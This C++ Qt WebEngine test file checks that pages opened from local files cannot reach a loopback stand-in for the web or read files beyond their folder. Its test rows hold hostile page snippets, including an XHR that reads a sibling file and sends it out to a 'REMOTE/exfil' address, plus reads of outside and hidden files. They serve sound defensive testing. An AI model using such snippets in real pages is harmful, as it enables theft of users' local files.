#include "fakehttpservice.h"
#include "fileopenwatcher.h"
#include "multitabwebpage.h"
#include "multitabwebview.h"
#include "webenginetestmain.h"
#include "webrequestrecorder.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QPointer>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

#include <memory>

using namespace QBrows;

namespace {

// Pictures of these widths tell a test which file a page managed to show or measure.
constexpr int ownPictureWidth = 12;
constexpr int filesFolderPictureWidth = 13;
constexpr int outsidePictureWidth = 37;
// The colour of the picture beside the page, as a script reads it from a canvas.
const QColor ownPictureColour(12, 34, 56);

QByteArray png(int width, const QColor &colour = Qt::green)
{
    QImage image(width, 5, QImage::Format_RGB32);
    image.fill(colour);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

bool writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

} // namespace

// Pages opened from files in the browser's web view, against the real engine: what they make
// reach a loopback server standing for the web, and which local files they manage to read.
class TestLocalPageRequests : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void init();
    void cleanup();
    void cleanupTestCase();

    void remoteRoutesAreRefused_data();
    void remoteRoutesAreRefused();
    void localReadsAreRefused_data();
    void localReadsAreRefused();
    void ownFilesStillShow_data();
    void ownFilesStillShow();
    void personClickStillFollowsRemoteLink();
    void windowOpenedByPersonKeepsTheRules();
    void webPagesKeepTheirRequests();

private:
    MultiTabWebView *newView();
    bool loadPage(MultiTabWebView *view, const QByteArray &head, const QByteArray &body);
    QByteArray withAddresses(QByteArray html) const;
    // Waits for a request the engine is sure to make and let through (a typed address): what
    // the page's own requests sent before it has reached the server by then.
    bool waitForSentinel(MultiTabWebView *view);
    static QVariant js(MultiTabWebView *view, const QString &script);

    QTemporaryDir m_dir;
    QString m_pages;     // the folder the pages are opened from
    QString m_outside;   // a folder beside it with files no page was given
    std::unique_ptr<FakeHttpService> m_remote;
    QWebEngineProfile *m_profile = nullptr;
    WebRequestRecorder *m_recorder = nullptr;
    FileOpenWatcher m_opened;
    QList<QPointer<MultiTabWebView>> m_views;
    int m_sentinels = 0;
};

void TestLocalPageRequests::initTestCase()
{
    QVERIFY(m_dir.isValid());
    qRegisterMetaType<QBrows::MultiTabWebView *>();
    m_pages = m_dir.filePath("pages");
    m_outside = m_dir.filePath("outside");
    QVERIFY(writeFile(m_pages + "/sibling.txt", "SIBLING-SECRET"));
    QVERIFY(writeFile(m_pages + "/sibling.html", "<html><body>SIBLING-PAGE</body></html>"));
    QVERIFY(writeFile(m_pages + "/own.png", png(ownPictureWidth, ownPictureColour)));
    QVERIFY(writeFile(m_pages + "/page_files/inner.png", png(filesFolderPictureWidth)));
    QVERIFY(writeFile(m_pages + "/page_files/own.css", "#styled { color: rgb(1, 2, 3); }"));
    QVERIFY(writeFile(m_pages + "/.hidden/secret.html", "<html><body>HIDDEN-SECRET</body></html>"));
    QVERIFY(writeFile(m_outside + "/secret.txt", "OUTSIDE-SECRET"));
    QVERIFY(writeFile(m_outside + "/page.html", "<html><body>OUTSIDE-PAGE</body></html>"));
    QVERIFY(writeFile(m_outside + "/pic.png", png(outsidePictureWidth)));
    QVERIFY(writeFile(m_outside + "/lib.js", "window.outsideScript = 'OUTSIDE-SCRIPT';"));
    QVERIFY(writeFile(m_outside + "/style.css", "#styled { color: rgb(9, 8, 7); }"));
    // A link inside the page's folder that leads out of it.
    QVERIFY(QFile::link(m_outside, m_pages + "/linked"));
    QVERIFY(m_opened.isValid());
    QVERIFY(m_opened.watch(m_outside));
    QVERIFY(m_opened.watch(m_pages + "/.hidden"));

    m_remote = std::make_unique<FakeHttpService>();
    QVERIFY(m_remote->listen());
    m_remote->routePrefix("*", "/", [](const FakeHttpRequest &request) {
        if (request.path.endsWith(".png"))
            return FakeHttpReply::text(200, png(7), "image/png");
        if (request.path.endsWith(".js"))
            return FakeHttpReply::text(200, "window.remoteScript = 1;", "application/javascript");
        if (request.path.endsWith(".css"))
            return FakeHttpReply::text(200, "body { color: red; }", "text/css");
        return FakeHttpReply::text(200, "<html><head><title>remote</title></head><body>remote"
                                        "</body></html>",
                                   "text/html");
    });
    m_profile = new QWebEngineProfile(this);
    m_recorder = new WebRequestRecorder(this);
    m_profile->setUrlRequestInterceptor(m_recorder);
}

void TestLocalPageRequests::init()
{
    m_remote->clearLog();
    m_recorder->clear();
    m_opened.clear();
}

void TestLocalPageRequests::cleanup()
{
    for (const QPointer<MultiTabWebView> &view : qAsConst(m_views))
        delete view.data();
    m_views.clear();
}

void TestLocalPageRequests::cleanupTestCase()
{
    m_profile->setUrlRequestInterceptor(nullptr);
    delete m_profile;
    m_profile = nullptr;
}

MultiTabWebView *TestLocalPageRequests::newView()
{
    auto *view = new MultiTabWebView(m_profile);
    view->resize(800, 600);
    view->show();
    m_views << view;
    // Windows the page opens are kept, so that what they load is seen and they are deleted.
    connect(view, &MultiTabWebView::newWebBrowserInstance, this,
            [this](MultiTabWebView *opened) { m_views << opened; });
    return view;
}

QByteArray TestLocalPageRequests::withAddresses(QByteArray html) const
{
    const QString remote = m_remote->baseUrl().toString();
    QString socket = remote;
    socket.replace(0, 4, QStringLiteral("ws"));
    return html.replace("REMOTE/", remote.toUtf8())
        .replace("SOCKET/", socket.toUtf8())
        .replace("OUTSIDE/", QUrl::fromLocalFile(m_outside + '/').toEncoded());
}

bool TestLocalPageRequests::loadPage(MultiTabWebView *view, const QByteArray &head,
                                     const QByteArray &body)
{
    static int next = 0;
    const QString path = m_pages + QStringLiteral("/page%1.html").arg(++next);
    if (!writeFile(path, "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>local</title>"
                             + withAddresses(head) + "</head><body><div id=\"styled\">s</div>"
                             + withAddresses(body) + "</body></html>"))
        return false;
    QSignalSpy finished(view->page(), &QWebEnginePage::loadFinished);
    view->goToAddress(path);
    return finished.wait(30000);
}

bool TestLocalPageRequests::waitForSentinel(MultiTabWebView *view)
{
    const QString path = QStringLiteral("/sentinel%1").arg(++m_sentinels);
    view->goToAddress(m_remote->url(path).toString());
    QElapsedTimer timer;
    timer.start();
    while (m_remote->count("GET", path) == 0 && timer.elapsed() < 30000)
        QTest::qWait(20);
    return m_remote->count("GET", path) == 1;
}

QVariant TestLocalPageRequests::js(MultiTabWebView *view, const QString &script)
{
    QVariant result;
    bool done = false;
    view->page()->runJavaScript(script, [&](const QVariant &value) {
        result = value;
        done = true;
    });
    QElapsedTimer timer;
    timer.start();
    while (!done && timer.elapsed() < 30000)
        QTest::qWait(10);
    return result;
}

void TestLocalPageRequests::remoteRoutesAreRefused_data()
{
    QTest::addColumn<QByteArray>("head");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("path");   // what the route asks the server for
    // A route that works by script says so in window.settled once it has tried; the others
    // are seen trying by the profile's recorder.
    QTest::newRow("img") << QByteArray() << QByteArray("<img src=\"REMOTE/img/a.png\">") << "/img/";
    QTest::newRow("script") << QByteArray("<script src=\"REMOTE/script/a.js\"></script>")
                            << QByteArray() << "/script/";
    QTest::newRow("link stylesheet")
        << QByteArray("<link rel=\"stylesheet\" href=\"REMOTE/stylesheet/a.css\">") << QByteArray()
        << "/stylesheet/";
    QTest::newRow("link icon") << QByteArray("<link rel=\"icon\" href=\"REMOTE/icon/a.png\">")
                               << QByteArray() << "/icon/";
    QTest::newRow("link prefetch") << QByteArray("<link rel=\"prefetch\" href=\"REMOTE/prefetch/a\">")
                                   << QByteArray() << "/prefetch/";
    QTest::newRow("CSS url()")
        << QByteArray("<style>body { background: url(REMOTE/cssurl/a.png); }</style>")
        << QByteArray() << "/cssurl/";
    QTest::newRow("CSS url() in a style attribute")
        << QByteArray() << QByteArray("<div style=\"background-image: url(REMOTE/styleattr/a.png)\">d</div>")
        << "/styleattr/";
    QTest::newRow("iframe") << QByteArray() << QByteArray("<iframe src=\"REMOTE/iframe/a\"></iframe>")
                            << "/iframe/";
    QTest::newRow("object") << QByteArray()
                            << QByteArray("<object data=\"REMOTE/object/a.png\" type=\"image/png\"></object>")
                            << "/object/";
    QTest::newRow("video") << QByteArray()
                           << QByteArray("<video src=\"REMOTE/video/a.webm\" preload=\"auto\"></video>")
                           << "/video/";
    QTest::newRow("fetch") << QByteArray()
                           << QByteArray("<script>fetch('REMOTE/fetch/a', {mode: 'no-cors'})"
                                         ".then(function () { window.settled = true; },"
                                         " function () { window.settled = true; });</script>")
                           << "/fetch/";
    QTest::newRow("sendBeacon") << QByteArray()
                                << QByteArray("<script>navigator.sendBeacon('REMOTE/beacon/a', 'data');"
                                              " window.settled = true;</script>")
                                << "/beacon/";
    QTest::newRow("form post") << QByteArray()
                               << QByteArray("<form id=\"f\" method=\"post\" action=\"REMOTE/form/a\">"
                                             "<input name=\"a\" value=\"b\"></form>"
                                             "<script>document.getElementById('f').submit();</script>")
                               << "/form/";
    QTest::newRow("meta refresh")
        << QByteArray("<meta http-equiv=\"refresh\" content=\"0;url=REMOTE/refresh/a\">") << QByteArray()
        << "/refresh/";
    QTest::newRow("script navigation")
        << QByteArray() << QByteArray("<script>location.href = 'REMOTE/navigate/a';</script>")
        << "/navigate/";
    QTest::newRow("script link click")
        << QByteArray()
        << QByteArray("<a id=\"l\" href=\"REMOTE/click/a\">l</a>"
                      "<script>document.getElementById('l').click();</script>")
        << "/click/";
    QTest::newRow("window.open")
        << QByteArray()
        << QByteArray("<script>window.open('REMOTE/open/a'); window.settled = true;</script>")
        << "/open/";
    QTest::newRow("written window")
        << QByteArray()
        << QByteArray("<script>var w = window.open();"
                      "if (w) w.document.write('<img src=\"REMOTE/written/a.png\">');"
                      "window.settled = true;</script>")
        << "/written/";
    QTest::newRow("WebSocket")
        << QByteArray()
        << QByteArray("<script>try { var s = new WebSocket('SOCKET/socket/a');"
                      " s.onerror = s.onclose = function () { window.settled = true; };"
                      "} catch (e) { window.settled = true; }</script>")
        << "/socket/";
    QTest::newRow("worker fetch")
        << QByteArray()
        << QByteArray("<script>var w = new Worker(URL.createObjectURL(new Blob(["
                      "\"fetch('REMOTE/workerfetch/a', {mode: 'no-cors'}).then("
                      "function () { postMessage(1); }, function () { postMessage(0); });\"])));"
                      "w.onmessage = function () { window.settled = true; };</script>")
        << "/workerfetch/";
    QTest::newRow("worker WebSocket")
        << QByteArray()
        << QByteArray("<script>var w = new Worker(URL.createObjectURL(new Blob(["
                      "\"try { var s = new WebSocket('SOCKET/workersocket/a');"
                      " s.onerror = s.onclose = function () { postMessage(1); };"
                      "} catch (e) { postMessage(0); }\"])));"
                      "w.onmessage = function () { window.settled = true; };</script>")
        << "/workersocket/";
    // What the page reads goes out in an image address, as a saved page would send it.
    QTest::newRow("read sibling and send")
        << QByteArray()
        << QByteArray("<script>var text = 'nothing';"
                      "try { var x = new XMLHttpRequest(); x.open('GET', 'sibling.txt', false);"
                      " x.send(); text = x.responseText; } catch (e) {}"
                      "new Image().src = 'REMOTE/exfil/?d=' + encodeURIComponent(text);</script>")
        << "/exfil/";
}

void TestLocalPageRequests::remoteRoutesAreRefused()
{
    QFETCH(QByteArray, head);
    QFETCH(QByteArray, body);
    QFETCH(QString, path);
    MultiTabWebView *view = newView();
    QVERIFY(loadPage(view, head, body));
    QTRY_VERIFY_WITH_TIMEOUT(m_recorder->sawPath(path) || js(view, "window.settled === true").toBool(),
                             30000);
    QVERIFY(waitForSentinel(view));
    QStringList reached;
    for (const FakeHttpRequest &request : m_remote->requests()) {
        if (request.path.startsWith(path))
            reached << request.method + ' ' + request.target;
    }
    QVERIFY2(reached.isEmpty(), qPrintable(reached.join(", ")));
}

void TestLocalPageRequests::localReadsAreRefused_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("secret");   // what the page must not find out
    QTest::addColumn<QString>("file");     // a file no engine process may open ("" for none)
    // Each page puts what it found in window.result and then sets window.settled.
    const QByteArray xhr = "<script>function read(url) {"
                           " try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();"
                           "  return x.responseText; } catch (e) { return 'refused'; } }";
    const QByteArray frame = "<script>function framed(src) { var f = document.createElement('iframe');"
                             " f.onload = function () { try { window.result = f.contentDocument.body"
                             "  .textContent; } catch (e) { window.result = 'refused'; }"
                             "  window.settled = true; };"
                             " f.src = src; document.body.appendChild(f); }";
    const QByteArray width = "<script>function measure(src) { var i = new Image();"
                             " i.onload = function () { window.result = String(i.naturalWidth);"
                             "  window.settled = true; };"
                             " i.onerror = function () { window.result = 'refused';"
                             "  window.settled = true; }; i.src = src; }";
    QTest::newRow("XHR of a sibling")
        << xhr + "window.result = read('sibling.txt'); window.settled = true;</script>"
        << "SIBLING-SECRET" << "";
    QTest::newRow("XHR of a file outside")
        << xhr + "window.result = read('../outside/secret.txt'); window.settled = true;</script>"
        << "OUTSIDE-SECRET" << "outside/secret.txt";
    QTest::newRow("XHR of an absolute address")
        << xhr + "window.result = read('OUTSIDE/secret.txt'); window.settled = true;</script>"
        << "OUTSIDE-SECRET" << "outside/secret.txt";
    QTest::newRow("frame of a sibling page") << frame + "framed('sibling.html');</script>"
                                             << "SIBLING-PAGE" << "";
    QTest::newRow("frame of a page outside") << frame + "framed('../outside/page.html');</script>"
                                             << "OUTSIDE-PAGE" << "outside/page.html";
    QTest::newRow("frame of a hidden folder's page")
        << frame + "framed('.hidden/secret.html');</script>" << "HIDDEN-SECRET"
        << "pages/.hidden/secret.html";
    QTest::newRow("picture outside measured")
        << width + "measure('../outside/pic.png');</script>" << QString::number(outsidePictureWidth)
        << "outside/pic.png";
    QTest::newRow("picture through a link out of the folder")
        << width + "measure('linked/pic.png');</script>" << QString::number(outsidePictureWidth)
        << "outside/pic.png";
    QTest::newRow("own picture read from a canvas")
        << QByteArray("<script>var i = new Image(); i.onload = function () {"
                      " var c = document.createElement('canvas'); c.width = i.width;"
                      " c.height = i.height; var g = c.getContext('2d'); g.drawImage(i, 0, 0);"
                      " try { var d = g.getImageData(1, 1, 1, 1).data;"
                      "  window.result = d[0] + ',' + d[1] + ',' + d[2]; }"
                      " catch (e) { window.result = 'refused'; } window.settled = true; };"
                      " i.onerror = function () { window.result = 'not shown'; window.settled = true; };"
                      " i.src = 'own.png';</script>")
        << QString("%1,%2,%3")
               .arg(ownPictureColour.red())
               .arg(ownPictureColour.green())
               .arg(ownPictureColour.blue())
        << "";
    QTest::newRow("script outside")
        << QByteArray("<script src=\"../outside/lib.js\"></script>"
                      "<script>window.result = String(window.outsideScript);"
                      " window.settled = true;</script>")
        << "OUTSIDE-SCRIPT" << "outside/lib.js";
    QTest::newRow("stylesheet outside")
        << QByteArray("<link rel=\"stylesheet\" href=\"../outside/style.css\">"
                      "<script>window.onload = function () { window.result ="
                      " getComputedStyle(document.getElementById('styled')).color;"
                      " window.settled = true; };</script>")
        << "rgb(9, 8, 7)" << "outside/style.css";
}

void TestLocalPageRequests::localReadsAreRefused()
{
    QFETCH(QByteArray, body);
    QFETCH(QString, secret);
    QFETCH(QString, file);
    MultiTabWebView *view = newView();
    QVERIFY(loadPage(view, QByteArray(), body));
    QTRY_VERIFY_WITH_TIMEOUT(js(view, "window.settled === true").toBool(), 30000);
    const QString result = js(view, "String(window.result)").toString();
    QVERIFY2(!result.contains(secret), qPrintable(result));
    if (!file.isEmpty())
        QVERIFY2(!m_opened.opened().contains(m_dir.filePath(file)),
                 qPrintable(m_opened.opened().join(", ")));
}

void TestLocalPageRequests::ownFilesStillShow_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("expected");
    const QByteArray width = "<script>var i = new Image();"
                             " i.onload = function () { window.result = String(i.naturalWidth);"
                             "  window.settled = true; };"
                             " i.onerror = function () { window.result = 'refused';"
                             "  window.settled = true; }; i.src = ";
    QTest::newRow("picture beside the page") << width + "'own.png';</script>"
                                             << QString::number(ownPictureWidth);
    QTest::newRow("picture in the page's files folder")
        << width + "'page_files/inner.png';</script>" << QString::number(filesFolderPictureWidth);
    QTest::newRow("stylesheet in the page's files folder")
        << QByteArray("<link rel=\"stylesheet\" href=\"page_files/own.css\">"
                      "<script>window.onload = function () { window.result ="
                      " getComputedStyle(document.getElementById('styled')).color;"
                      " window.settled = true; };</script>")
        << "rgb(1, 2, 3)";
}

void TestLocalPageRequests::ownFilesStillShow()
{
    QFETCH(QByteArray, body);
    MultiTabWebView *view = newView();
    QVERIFY(loadPage(view, QByteArray(), body));
    QTRY_VERIFY_WITH_TIMEOUT(js(view, "window.settled === true").toBool(), 30000);
    QTEST(js(view, "String(window.result)").toString(), "expected");
}

void TestLocalPageRequests::personClickStillFollowsRemoteLink()
{
    MultiTabWebView *view = newView();
    QVERIFY(QTest::qWaitForWindowExposed(view));
    QVERIFY(loadPage(view, QByteArray(),
                     "<a id=\"l\" href=\"REMOTE/followed\" style=\"position: absolute; left: 0;"
                     " top: 0; width: 300px; height: 200px; display: block;\">follow</a>"));
    QWidget *surface = view->focusProxy();
    QVERIFY(surface);
    QSignalSpy finished(view->page(), &QWebEnginePage::loadFinished);
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 100));
    QTRY_COMPARE_WITH_TIMEOUT(m_remote->count("GET", "/followed"), 1, 30000);
    QTRY_COMPARE_WITH_TIMEOUT(view->url(), m_remote->url("/followed"), 30000);
}

void TestLocalPageRequests::windowOpenedByPersonKeepsTheRules()
{
    QVERIFY(writeFile(m_pages + "/opened.html",
                      withAddresses("<html><body><img src=\"REMOTE/openedimg/a.png\">"
                                    "<script>try { var s = new WebSocket('SOCKET/openedsocket/a');"
                                    " s.onerror = s.onclose = function () { window.settled = true; };"
                                    "} catch (e) { window.settled = true; }</script></body></html>")));
    MultiTabWebView *view = newView();
    QVERIFY(QTest::qWaitForWindowExposed(view));
    QSignalSpy opened(view, &MultiTabWebView::newWebBrowserInstance);
    QVERIFY(loadPage(view, QByteArray(),
                     "<a href=\"opened.html\" target=\"_blank\" style=\"position: absolute;"
                     " left: 0; top: 0; width: 300px; height: 200px; display: block;\">open</a>"));
    QTest::mouseClick(view->focusProxy(), Qt::LeftButton, {}, QPoint(100, 100));
    QTRY_COMPARE_WITH_TIMEOUT(opened.count(), 1, 30000);
    auto *window = opened.first().first().value<MultiTabWebView *>();
    QTRY_VERIFY_WITH_TIMEOUT(m_recorder->sawPath("/openedimg/")
                                 && js(window, "window.settled === true").toBool(),
                             30000);
    QCOMPARE(window->url(), QUrl::fromLocalFile(m_pages + "/opened.html"));
    QVERIFY(waitForSentinel(window));
    QCOMPARE(m_remote->count("GET", "/openedimg/a.png"), 0);
    QCOMPARE(m_remote->count("GET", "/openedsocket/a"), 0);
}

void TestLocalPageRequests::webPagesKeepTheirRequests()
{
    m_remote->route("GET", "/web", [](const FakeHttpRequest &) {
        return FakeHttpReply::text(
            200,
            "<html><head><link rel=\"stylesheet\" href=\"/web/a.css\">"
            "<script src=\"/web/a.js\"></script></head><body><img src=\"/web/a.png\">"
            "<iframe src=\"/web/frame\"></iframe>"
            "<script>fetch('/web/fetch').then(function () { window.settled = true; });"
            "navigator.sendBeacon('/web/beacon', 'x');</script></body></html>",
            "text/html");
    });
    MultiTabWebView *view = newView();
    QSignalSpy finished(view->page(), &QWebEnginePage::loadFinished);
    view->goToAddress(m_remote->url("/web").toString());
    QVERIFY(finished.wait(30000));
    for (const QString &path :
         QStringList{"/web/a.css", "/web/a.js", "/web/a.png", "/web/frame", "/web/fetch"})
        QTRY_VERIFY2_WITH_TIMEOUT(m_remote->count("GET", path) == 1, qPrintable(path), 30000);
    QTRY_COMPARE_WITH_TIMEOUT(m_remote->count("POST", "/web/beacon"), 1, 30000);
}

LUMENHALL_WEBENGINE_TEST_MAIN(TestLocalPageRequests)
#include "tst_localpagerequests.moc"
